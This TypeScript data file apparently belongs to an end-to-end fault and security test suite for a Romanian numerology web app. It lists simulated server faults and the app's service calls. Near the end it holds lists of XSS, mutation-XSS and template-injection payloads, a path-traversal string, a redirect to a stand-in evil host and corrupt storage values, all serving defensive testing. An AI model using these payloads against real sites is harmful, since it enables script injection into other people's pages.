/**
 * The tables of the standing fault suite (faults.test.ts): every fault the
 * stand-in can give, every call of the app to the service, and the hostile
 * values of every outside source. The suite tries every fault on every call.
 *
 * A new screen that calls the service joins the suite by adding its calls to
 * SERVICE_CALLS: where it opens, with which store, what the user types and
 * does to send the request (nothing when the screen sends it on opening).
 * Nothing else needs to change; the suite's checks are the same for all.
 */
import type { Page } from 'playwright-core'
import type { Reply, StandIn } from '../stand-in'
import { RawStoreValue, chooseDate, type StoreValues } from './harness'
import { seedProfiles } from '../stand-in/endpoints/profiles'

/**
 * What a fault should leave behind:
 * - failure: the action failed; the screen, the typed input and the store stay as they were;
 * - session: a refused session (401 or 403 with a body): signed out, at sign-in, the language kept;
 * - sound: a reply that may be used as it is (slow, or "OK" with odd fields); only the common checks apply;
 * - as-sound: the sound reply with bad records added to its lists: the user gets what the sound reply gives.
 */
export type FaultOutcome = 'failure' | 'session' | 'sound' | 'as-sound'

export interface Fault {
  name: string
  reply: Reply
  outcome: FaultOutcome
  /** A 422: the form may show field messages, so its text changes. */
  fieldMessages?: boolean
  /** A record without `status`: a success for a call whose replies carry none (`statusOptional`). */
  withoutStatus?: boolean
  /** The user goes to another screen while the reply is on its way. */
  leaves?: boolean
  /** A failure the policy tells, whatever the call (the page's policy lets no request reach another origin). */
  alwaysTold?: boolean
}

/**
 * Every text of a reply made a 1 MB word, its `status` kept so that it still says OK (without an "@",
 * as a browser's check of an e-mail field takes longest on it).
 */
function longTexts(value: unknown, key = ''): unknown {
  if (typeof value === 'string') return key === 'status' ? value : 'x'.repeat(1_000_000)
  if (Array.isArray(value)) return value.map((entry) => longTexts(entry))
  if (typeof value === 'object' && value !== null)
    return Object.fromEntries(Object.entries(value).map(([name, field]) => [name, longTexts(field, name)]))
  return value
}

/**
 * Every list of a reply with entries no list can use around its own: a `null` first, then its
 * entries, then a number, a boolean, a list and a record like its first whose every field is a record.
 */
function withOddRecords(value: unknown): unknown {
  if (Array.isArray(value)) {
    const first: unknown = value[0]
    const likeFirst =
      typeof first === 'object' && first !== null && !Array.isArray(first)
        ? Object.fromEntries(Object.keys(first).map((name) => [name, {}]))
        : { id: {} }
    return [null, ...value.map(withOddRecords), 7, true, [], likeFirst]
  }
  if (typeof value === 'object' && value !== null)
    return Object.fromEntries(Object.entries(value).map(([name, field]) => [name, withOddRecords(field)]))
  return value
}

/** The field names of every form, so a 422 reaches each field that shows messages. */
const FORM_FIELDS = [
  'username',
  'password',
  'email',
  'first_name',
  'last_name',
  'birthday',
  'tos',
  'language',
  'phone',
  'address',
  'person_type',
  'company_name',
  'fiscal_code',
  'trade_register_number',
  'country_id',
  'county_id',
  'city_id',
  'county_text',
  'city_text',
  'token',
]

const fieldMessages = (message: (field: string) => unknown) =>
  Object.fromEntries(FORM_FIELDS.map((field) => [field, message(field)]))

/** A captive portal's page, answering in place of the service. */
const PORTAL_PAGE =
  '<!doctype html><html><head><title>Wi-Fi</title></head><body><h1>Conectați-vă la rețea</h1>' +
  '<form action="/login"><input name="code"></form><script>alert("portal")</script></body></html>'

/** Every field the app reads from a reply, each with a value of the wrong type. */
const WRONG_TYPES = {
  status: 'OK',
  message: { text: 'mesaj' },
  token: 12345,
  user_id: '7',
  language: ['ro'],
  profiles: 'none',
  categories: { id: 1 },
  notifications: 'none',
  notifications_tokens: 'e2e-web-token',
  countries: 5,
  counties: 'none',
  cities: { id: 1 },
  first_name: { a: 1 },
  last_name: 42,
  phone: [1],
  address: { street: 1 },
  email: 7,
  country_id: '182',
  county_id: 'x',
  city_id: [],
  county_text: {},
  city_text: 9,
  user: 'person',
  user_first_name: { a: 1 },
  user_last_name: 5,
  text: { html: '<b>x</b>' },
}

export const FAULTS: Fault[] = [
  {
    name: '500 with a message',
    reply: { status: 500, body: { status: 'ERROR', message: 'Eroare de test.' } },
    outcome: 'failure',
  },
  { name: '500 without a body', reply: { status: 500, statusText: 'Internal Server Error' }, outcome: 'failure' },
  { name: '401 with a body', reply: { status: 401, body: { message: 'Unauthenticated.' } }, outcome: 'session' },
  { name: '401 without a body', reply: { status: 401, statusText: 'Unauthorized' }, outcome: 'failure' },
  { name: '403 with a body', reply: { status: 403, body: { message: 'Forbidden.' } }, outcome: 'session' },
  { name: '403 without a body', reply: { status: 403, statusText: 'Forbidden' }, outcome: 'failure' },
  {
    name: '422 with a message per field',
    reply: {
      status: 422,
      body: { message: 'Date invalide.', errors: fieldMessages((f) => [`Câmpul ${f} e greșit.`]) },
    },
    outcome: 'failure',
    fieldMessages: true,
  },
  {
    name: '422 with messages of the wrong type',
    reply: {
      status: 422,
      body: { errors: fieldMessages((f) => (f.length % 3 === 0 ? { f } : f.length % 3 === 1 ? [{ f }] : 42)) },
    },
    outcome: 'failure',
    fieldMessages: true,
  },
  {
    name: '422 without errors',
    reply: { status: 422, body: { message: 'Date invalide.' } },
    outcome: 'failure',
    fieldMessages: true,
  },
  {
    name: '422 with errors as a text',
    reply: { status: 422, body: { errors: 'greșit' } },
    outcome: 'failure',
    fieldMessages: true,
  },
  {
    name: 'malformed JSON',
    reply: { text: '{"status":"OK","token":"t', headers: { 'Content-Type': 'application/json' } },
    outcome: 'failure',
  },
  {
    name: 'an HTML page',
    reply: { text: PORTAL_PAGE, headers: { 'Content-Type': 'text/html; charset=utf-8' } },
    outcome: 'failure',
  },
  { name: 'an empty record', reply: { body: {} }, outcome: 'failure', withoutStatus: true },
  {
    name: 'status ERROR',
    reply: { body: { status: 'ERROR', message: 'Cererea a fost refuzată.' } },
    outcome: 'failure',
  },
  { name: 'status OK and nothing else', reply: { body: { status: 'OK' } }, outcome: 'sound' },
  { name: 'status OK with fields of the wrong type', reply: { body: WRONG_TYPES }, outcome: 'sound' },
  { name: 'a slow reply', reply: { pass: true, delayMs: 800 }, outcome: 'sound' },
  { name: 'no reply at all', reply: { noAnswer: true }, outcome: 'failure' },
  { name: 'a reset connection', reply: { hangUp: true }, outcome: 'failure' },
  // Valid JSON that is not a record.
  { name: 'a list holding an OK record', reply: { body: [{ status: 'OK' }] }, outcome: 'failure' },
  { name: 'a number', reply: { body: 42 }, outcome: 'failure' },
  { name: 'a text', reply: { body: 'OK' }, outcome: 'failure' },
  { name: 'null', reply: { body: null }, outcome: 'failure' },
  { name: 'true', reply: { body: true }, outcome: 'failure' },
  { name: 'an empty 200', reply: { status: 200 }, outcome: 'failure' },
  { name: 'a 204', reply: { status: 204 }, outcome: 'failure', withoutStatus: true },
  {
    name: 'a redirect to another origin',
    reply: { redirectElsewhere: true },
    outcome: 'failure',
    alwaysTold: true,
  },
  { name: 'a reply that trickles in', reply: { pass: true, trickleMs: 1500 }, outcome: 'sound' },
  {
    name: 'a reply after the user left the screen',
    reply: { pass: true, delayMs: 1500 },
    outcome: 'sound',
    leaves: true,
  },
  { name: 'every text 1 MB long', reply: { pass: true, reshape: longTexts }, outcome: 'sound' },
  { name: 'null and odd records in every list', reply: { pass: true, reshape: withOddRecords }, outcome: 'as-sound' },
]

/** The reply that `as-sound` faults are compared with. */
export const SOUND_REPLY: Fault = { name: 'the sound reply', reply: { pass: true }, outcome: 'sound' }

export interface ServiceCall {
  name: string
  /** The endpoint as the stand-in matches it. */
  method: string
  path: string
  route: string
  store: StoreValues
  /** State of the stand-in the screen needs before it opens. */
  setup?: (standIn: StandIn) => void
  /** Browser permissions the screen needs. */
  permissions?: string[]
  /** The registration form needs the fake reCAPTCHA client. */
  recaptcha?: boolean
  /** Steps before the request that must succeed (a tab to open, a list to wait for). */
  prepare?: (page: Page) => Promise<void>
  /** Inputs the user fills before sending; a failure must leave them as typed. */
  typed?: [selector: string, value: string][]
  /** What the user does to send the request; absent: the screen sends it on opening. */
  act?: (page: Page) => Promise<void>
  /** The act opens a list: the screen changes by design, so only its store is compared. */
  load?: boolean
  /** The screen sends the request on the way elsewhere and does not wait for it. */
  background?: boolean
  /** Not a request to the service (the push service): its 401 or 403 says nothing of the session. */
  outsideService?: boolean
  /** Its success replies carry no `status`, so a record without one is a success. */
  statusOptional?: boolean
  /** Signs out whatever the reply. */
  signsOut?: boolean
  /** A success reloads the page a moment after its notice: the outcome is the page once it is back. */
  reloadsOnSuccess?: boolean
  /** A payment step or a redeem: every reply that is not a success must say something. */
  mustAnswer?: boolean
}

const ioana = { first_name: 'Ioana', last_name: 'Pop', birthday: '07.03.1988' }
const pair = [ioana, { first_name: 'Mihai', last_name: 'Pop', birthday: '01.01.1986' }]

/** A guest with a current person and a pair: a refused request must not lose them. */
export const GUEST: StoreValues = { user_lang: 'en', ...ioana, people: pair }

/** Ana of the stand-in, signed in, in English: a refused session must keep the language. */
export const ANA: StoreValues = {
  user_token: 'token-ana',
  user_id: 7,
  user_lang: 'en',
  first_name: 'Ana',
  last_name: 'Pop',
  birthday: '14.02.1990',
  people: pair,
}

// The report screens store the report language of their address; it is in the store from the start.
const ANA_RO: StoreValues = { ...ANA, user_lang: 'ro', numerogram_lang: 'ro' }

/** The one-report order by card: the offer opened, the person filled in, then the order button. */
const orderOneReport: Pick<ServiceCall, 'route' | 'store' | 'prepare' | 'typed' | 'act'> = {
  route: '/numerograms/order?lang=ro',
  store: ANA_RO,
  prepare: async (page) => {
    // The prices and packages arrive first: they set up the form the person is typed into.
    await page.waitForLoadState('networkidle')
    await page.locator('[data-test="offer-one"] .order-block__picture').click()
    await chooseDate(page, '05.03.1990', '[data-test="offer-one"]')
  },
  typed: [
    ['[data-test="offer-one"] input[data-test="last-name"]', 'Popescu'],
    ['[data-test="offer-one"] input[data-test="first-name"]', 'Ion'],
  ],
  act: (page) => page.locator('[data-test="order-one"]').click(),
}

/** Chooses `option` in the order form's select `list` of the one-report offer. */
async function pick(page: Page, list: string, option: string) {
  await page.locator(`[data-test="offer-one"] [data-test="${list}"]`).first().click()
  await page.locator('.q-menu .q-item', { hasText: new RegExp(`^${option}$`) }).click()
  await page.locator('.q-menu').waitFor({ state: 'detached' })
}

/** The one-report order paid with PayPal: the order placed, then the fake PayPal button, which captures. */
const payOneReportWithPayPal: Pick<ServiceCall, 'route' | 'store' | 'prepare' | 'typed' | 'act'> = {
  ...orderOneReport,
  prepare: async (page) => {
    await orderOneReport.prepare!(page)
    for (const [selector, value] of orderOneReport.typed!) await page.locator(selector).fill(value)
    await pick(page, 'currency', 'EUR')
    await pick(page, 'method', 'Plătește cu PayPal')
    await page.locator('[data-test="order-one"]').click()
    await page.locator('[data-test="fake-paypal-button"]').waitFor()
  },
  act: (page) => page.locator('[data-test="fake-paypal-button"]').click(),
}

const click = (selector: string) => (page: Page) => page.locator(selector).first().click()
const waitFor = (selector: string) => async (page: Page) => {
  await page.locator(selector).first().waitFor()
}

function seedArchive(standIn: StandIn) {
  seedProfiles(standIn.state, 'token-ana', {
    profiles: [
      { id: 1, first_name: 'Dan', last_name: 'Ene', birthday: '07.08.1977' },
      { id: 2, first_name: 'Ion', last_name: null, birthday: '03.04.1985' },
    ],
    categories: [{ id: 50, name: 'Familie', profileIds: [1] }],
  })
}

/** Opens a tab of the saved-profiles screen and waits until the first tab's panel has slid away. */
async function openTab(page: Page, name: 'profiles' | 'categories') {
  await page.locator(`[data-test="tab-${name}"]`).click()
  await page.locator('[data-test="current-card"]').waitFor({ state: 'detached' })
}

/** The saved-profiles screen of Ana, with two saved persons and a category. */
const savedProfilesScreen: Pick<ServiceCall, 'route' | 'store' | 'setup'> = {
  route: '/account/profiles',
  store: ANA,
  setup: seedArchive,
}

async function openCategory(page: Page) {
  await openTab(page, 'categories')
  await page.locator('[data-test="category"] .q-item').first().click()
  await page.locator('[data-test="delete-category"]').waitFor()
}

async function pushSwitchReady(page: Page) {
  await page.locator('[data-test="notify-status"]').waitFor()
}

export const SERVICE_CALLS: ServiceCall[] = [
  {
    name: 'sign-in',
    method: 'POST',
    path: 'auth/login',
    route: '/auth/login',
    store: GUEST,
    typed: [
      ['input[data-test="email"]', 'ana@example.test'],
      ['input[data-test="password"]', 'parola-ana'],
    ],
    act: click('[data-test="submit"]'),
  },
  {
    name: 'registration',
    method: 'POST',
    path: 'auth/register',
    route: '/auth/register',
    store: GUEST,
    recaptcha: true,
    typed: [
      ['input[data-test="first-name"]', 'Maria'],
      ['input[data-test="email"]', 'maria@example.test'],
      ['input[data-test="password"]', 'parola-maria'],
    ],
    act: click('[data-test="submit"]'),
  },
  {
    name: 'password reset',
    method: 'POST',
    path: 'auth/reset-password',
    route: '/auth/reset-password',
    store: GUEST,
    typed: [['input[data-test="email"]', 'ana@example.test']],
    act: click('[data-test="submit"]'),
  },
  {
    name: 'new password',
    method: 'POST',
    path: 'auth/new-password',
    route: '/auth/new-password/reset-ana',
    store: GUEST,
    typed: [['input[data-test="password"]', 'parola-noua']],
    act: click('[data-test="submit"]'),
  },
  {
    name: 'sign-out',
    method: 'GET',
    path: 'auth/logout',
    route: '/help',
    store: ANA,
    prepare: click('[data-test="menu-my-profile"]'),
    act: click('[data-test="menu-logout"]'),
    signsOut: true,
  },
  { name: 'account load', method: 'GET', path: 'users/profile', route: '/account/profile', store: ANA },
  { name: 'country list', method: 'GET', path: 'map/countries', route: '/account/profile', store: ANA },
  { name: 'county list', method: 'GET', path: 'map/counties', route: '/account/profile', store: ANA },
  { name: 'city list', method: 'GET', path: 'map/cities/{county}', route: '/account/profile', store: ANA },
  {
    name: 'account save',
    method: 'PATCH',
    path: 'users/profile',
    route: '/account/profile',
    store: ANA,
    prepare: async (page) => {
      await page.waitForFunction(
        () => (document.querySelector('input[data-test="first-name"]') as HTMLInputElement | null)?.value === 'Ana',
      )
    },
    typed: [['input[data-test="first-name"]', 'Anca']],
    act: click('[data-test="save"]'),
  },
  {
    name: 'account deletion',
    method: 'PATCH',
    path: 'auth/delete-account',
    route: '/account/profile',
    store: ANA,
    act: async (page) => {
      await page.locator('[data-test="delete-account"]').click()
      await page.locator('.q-dialog .bg-negative').click()
    },
  },
  {
    name: 'archive page',
    method: 'GET',
    path: 'users/profiles-with-pagination',
    ...savedProfilesScreen,
    act: click('[data-test="tab-profiles"]'),
    load: true,
  },
  {
    name: 'save a calculated person',
    method: 'POST',
    path: 'users/profiles',
    ...savedProfilesScreen,
    act: click('[data-test="current-card"] [data-test="calculate"]'),
    background: true,
  },
  {
    name: 'delete a saved person',
    method: 'DELETE',
    path: 'users/profiles/{id}',
    ...savedProfilesScreen,
    prepare: async (page) => {
      await openTab(page, 'profiles')
      await page.locator('[data-test="delete-profile"]').first().waitFor()
    },
    act: click('[data-test="delete-profile"]'),
  },
  {
    name: 'category list',
    method: 'GET',
    path: 'users/categories',
    ...savedProfilesScreen,
    act: click('[data-test="tab-categories"]'),
    load: true,
  },
  {
    name: 'create a category',
    method: 'POST',
    path: 'users/categories',
    ...savedProfilesScreen,
    prepare: async (page) => {
      await openTab(page, 'categories')
      await page.locator('[data-test="category"]').first().waitFor()
      await page.locator('[data-test="new-category-section"] .q-item').first().click()
    },
    typed: [['input[data-test="new-category-name"]', 'Colegi']],
    act: click('[data-test="add-category"]'),
  },
  {
    name: 'remove a person from a category',
    method: 'PATCH',
    path: 'users/delete-from-categories',
    ...savedProfilesScreen,
    prepare: openCategory,
    act: click('[data-test="delete-from-category"]'),
  },
  {
    name: 'delete a category',
    method: 'DELETE',
    path: 'users/categories/{id}',
    ...savedProfilesScreen,
    prepare: openCategory,
    act: click('[data-test="delete-category"]'),
  },
  {
    name: 'push token',
    method: 'GET',
    path: '__push/token',
    route: '/account/notifications',
    store: ANA,
    outsideService: true,
  },
  {
    name: 'push status check',
    method: 'GET',
    path: 'users/notifications-tokens',
    route: '/account/notifications',
    store: ANA,
  },
  {
    name: 'push activation',
    method: 'POST',
    path: 'users/notifications-tokens',
    route: '/account/notifications',
    store: ANA,
    permissions: ['notifications'],
    prepare: pushSwitchReady,
    act: click('[data-test="notify-button"]'),
  },
  {
    name: 'push deactivation',
    method: 'POST',
    path: 'users/notifications-tokens',
    route: '/account/notifications',
    store: ANA,
    setup: (standIn) => (standIn.state.pushTokens = ['e2e-web-token']),
    prepare: pushSwitchReady,
    act: click('[data-test="notify-button"]'),
    // The switch reads "off" at once; a failure has its own notice.
    background: true,
  },
  {
    name: 'notification list',
    method: 'GET',
    path: 'users/notifications',
    route: '/account/notifications',
    store: ANA,
  },
  {
    name: 'account holder names',
    method: 'GET',
    path: 'users/interface-settings',
    route: '/all-tables',
    store: { user_token: 'token-ana', user_id: 7, user_lang: 'en', birthday: '14.02.1990' },
  },
  {
    name: 'nine-digit texts',
    method: 'GET',
    path: 'nine-digits/{n}',
    route: '/all-tables/9-digits',
    store: ANA_RO,
    prepare: waitFor('[data-digit="1"]'),
    act: click('[data-digit="1"]'),
  },
  {
    name: 'day vibration',
    method: 'POST',
    path: 'vibration-day-analyze',
    route: '/vibration/the-vibration-of-the-day',
    store: GUEST,
  },
  ...(['celebrations-of-the-day', 'daily-events', 'monthly-events'] as const).map((path) => ({
    name: path.replace(/-/g, ' '),
    method: 'GET',
    path,
    route: `/vibration/${path}`,
    store: GUEST,
  })),
  {
    name: 'numerogram of the day',
    method: 'GET',
    path: 'current-day/{date}',
    route: '/vibration/numerogram-of-the-day',
    store: GUEST,
  },
  {
    name: 'numerogram of the month',
    method: 'GET',
    path: 'current-month/{date}',
    route: '/vibration/numerogram-of-the-month',
    store: GUEST,
  },
  {
    name: 'quote of the day',
    method: 'GET',
    path: 'app/notifications',
    route: '/vibration/quote-of-the-day',
    store: GUEST,
  },
  { name: 'report prices', method: 'GET', path: 'users/pricing', route: '/numerograms/order?lang=ro', store: ANA_RO },
  {
    name: 'bought packages',
    method: 'GET',
    path: 'users/available-numerogram-package',
    route: '/numerograms/order?lang=ro',
    store: ANA_RO,
  },
  { name: 'billing address', method: 'GET', path: 'users/profile', ...orderOneReport },
  {
    name: 'order a report by card',
    method: 'POST',
    path: 'users/buy-numerogram',
    ...orderOneReport,
    mustAnswer: true,
  },
  {
    name: 'PayPal capture',
    method: 'POST',
    path: 'paypal/order-captured/{id}',
    ...payOneReportWithPayPal,
    mustAnswer: true,
    reloadsOnSuccess: true,
  },
  {
    name: 'card payment status',
    method: 'GET',
    path: 'mobilpay/check-status/{id}',
    route: '/numerograms/order?lang=ro&orderId=1',
    store: ANA_RO,
  },
  { name: 'report library', method: 'GET', path: 'users/numerograms', route: '/numerograms/library', store: ANA_RO },
  {
    name: 'report download',
    method: 'GET',
    path: 'users/numerograms/download/{id}',
    route: '/numerograms/library',
    store: ANA_RO,
    prepare: waitFor('[data-test="report-download"]'),
    act: click('[data-test="report-download"]'),
  },
  {
    name: 'gift code',
    method: 'POST',
    path: 'users/redeem-numerogram',
    route: '/numerograms/library',
    store: ANA_RO,
    prepare: waitFor('[data-test="report-row"]'),
    typed: [['input[data-test="gift-code"]', 'CADOU-2025']],
    act: click('[data-test="redeem"]'),
    mustAnswer: true,
  },
  { name: 'shop courses', method: 'GET', path: 'online-courses', route: '/shop', store: ANA_RO },
  {
    name: 'message to a consultant',
    method: 'POST',
    path: 'consultant/write',
    statusOptional: true,
    route: '/consultant/write',
    store: ANA_RO,
    typed: [
      ['input[data-test="full-name"]', 'Ana Pop'],
      ['input[data-test="email"]', 'ana@example.test'],
      ['textarea[data-test="message"]', 'Aș vrea o consultație.'],
    ],
    act: click('[data-test="send"]'),
  },
  {
    name: 'mandala picture',
    method: 'POST',
    path: 'users/mandalas/download',
    route: '/mandalas/type/clasic',
    store: ANA_RO,
    prepare: click('[data-item="1"] .q-item'),
    act: click('[data-item="1"] [data-test="download"]'),
  },
]

/** Runs `alert`, which the suite catches: any of these that runs is a script injected. */
const RUN = 'alert(1)'

/** Hostile texts for addresses, queries and stored texts. */
export const HOSTILE_TEXTS: string[] = [
  `<img src=x onerror=${RUN}>`,
  `"><svg onload=${RUN}>`,
  `javascript:${RUN}`,
  "'; alert(1); '",
  '{{constructor.constructor("alert(1)")()}}',
  '${alert(1)}',
  '__proto__',
  'constructor',
  '../../../etc/passwd',
  '%',
  '%E0%A4%A',
  '\u202eevil\u0000',
  'x'.repeat(5000),
  '1990-02-14',
  'undefined',
]

/** Hostile service markup: scripts, handlers, links, SVG and forms that mutate when parsed again. */
export const HOSTILE_MARKUP: string[] = [
  `<script>${RUN}</script>`,
  `<img src=x onerror="${RUN}">`,
  `<a href="javascript:${RUN}" data-hostile>apasă</a>`,
  `<a href="data:text/html,<script>${RUN}</script>" data-hostile>date</a>`,
  `<svg onload="${RUN}"><circle r="4"/></svg>`,
  `<svg><script>${RUN}</script></svg>`,
  `<svg><a xlink:href="javascript:${RUN}"><text y="20" data-hostile>svg</text></a></svg>`,
  `<math><mtext><table><mglyph><style><img src=x onerror="${RUN}">`,
  `<noscript><p title="</noscript><img src=x onerror=${RUN}>">`,
  `<form><math><mtext></form><form><mglyph><svg><mtext><style><path id="</style><img onerror=${RUN} src>">`,
  `<iframe srcdoc="<script>parent.${RUN}</script>"></iframe>`,
  '<base href="https://evil.example/">',
  '<meta http-equiv="refresh" content="0;url=https://evil.example/">',
  '<div style="position:fixed;inset:0;z-index:99999;background:red" class="fixed-full">acoperă</div>',
  '<img src="https://tracker.example/pixel.gif?u=7" alt="">',
  `<details open ontoggle="${RUN}">x</details>`,
  `<input autofocus onfocus="${RUN}">`,
]

/** A reply of the service that carries markup, and how the user gets to see it. */
export interface MarkupSource {
  name: string
  method: string
  path: string
  route: string
  store: StoreValues
  /** The reply, carrying every piece of hostile markup. */
  body: (markup: string[]) => unknown
  /** What the user does to see the markup, once the screen has opened. */
  reveal?: (page: Page) => Promise<void>
}

const eachAsNotification = (markup: string[]) => ({
  status: 'OK',
  notifications: markup.map((piece) => ({ title: piece, body: piece, created_at: piece })),
})
const asPeriodNumerogram = (markup: string[]) => ({
  status: 'OK',
  text: markup.join('\n'),
  title: markup.join(''),
  url: 'https://zeltora.ro/x',
  image: 'https://tracker.example/numerogram.png',
})

export const MARKUP_SOURCES: MarkupSource[] = [
  {
    name: 'the notification list',
    method: 'GET',
    path: 'users/notifications',
    route: '/account/notifications',
    store: ANA,
    body: eachAsNotification,
  },
  {
    name: 'the quote of the day',
    method: 'GET',
    path: 'app/notifications',
    route: '/vibration/quote-of-the-day',
    store: GUEST,
    body: eachAsNotification,
  },
  {
    name: 'the nine-digit texts',
    method: 'GET',
    path: 'nine-digits/{n}',
    route: '/all-tables/9-digits',
    store: ANA_RO,
    body: (markup) => ({ status: 'OK', text: markup.join('\n') }),
    reveal: async (page) => {
      await page.locator('[data-digit="1"]').click()
      await page.waitForTimeout(300)
      for (const panel of await page.locator('.nine-digits .q-expansion-item .q-item').all()) await panel.click()
    },
  },
  ...(['celebrations-of-the-day', 'daily-events'] as const).map((path) => ({
    name: `the ${path.replace(/-/g, ' ')}`,
    method: 'GET',
    path,
    route: `/vibration/${path}`,
    store: GUEST,
    body: (markup: string[]) => ({ status: 'OK', event: markup }),
  })),
  {
    name: 'the monthly events',
    method: 'GET',
    path: 'monthly-events',
    route: '/vibration/monthly-events',
    store: GUEST,
    body: (markup) => ({ status: 'OK', event: markup.join('\n') }),
  },
  {
    name: 'the numerogram of the day',
    method: 'GET',
    path: 'current-day/{date}',
    route: '/vibration/numerogram-of-the-day',
    store: GUEST,
    body: asPeriodNumerogram,
  },
  {
    name: 'the numerogram of the month',
    method: 'GET',
    path: 'current-month/{date}',
    route: '/vibration/numerogram-of-the-month',
    store: GUEST,
    body: asPeriodNumerogram,
  },
  {
    name: 'the online course of the shop',
    method: 'GET',
    path: 'online-courses',
    route: '/shop',
    store: ANA_RO,
    body: (markup) => ({ status: 'OK', title: markup.join(''), text: markup.join('\n'), url: 'https://zeltora.ro/x' }),
  },
]

/** Values that a corrupt or foreign store may hold, written under each key as they stand. */
export const CORRUPT_STORE_VALUES: RawStoreValue[] = [
  new RawStoreValue('{not json'),
  new RawStoreValue('__q_objt|{not json'),
  new RawStoreValue('__q_objt|{"a":1}'),
  new RawStoreValue('__q_objt|null'),
  new RawStoreValue('__q_objt|[1,"x",null,{"birthday":5}]'),
  new RawStoreValue('__q_numb|NaN'),
  new RawStoreValue('__q_numb|12'),
  new RawStoreValue('__q_bool|1'),
  new RawStoreValue('__q_strn|undefined'),
  new RawStoreValue('__q_strn|1990-02-14'),
  new RawStoreValue(`__q_strn|<img src=x onerror=${RUN}>`),
  new RawStoreValue('__q_strn|'),
]

/** Every key of the app's store; each is corrupted in turn over a complete signed-in store. */
export const STORE_KEYS = [
  'user_token',
  'user_id',
  'user_lang',
  'first_name',
  'last_name',
  'birthday',
  'people',
  'old_people',
  'order_by_categories',
  'auto_language_updated',
  'numerogram_lang',
]

/** Query parameters any route may be given. */
export const QUERY_NAMES = [
  'lang',
  'show-back-without-login',
  'sharedownload',
  'sharedownload_type',
  'arg1',
  'arg2',
  'type',
  'domain',
  'orderId',
]
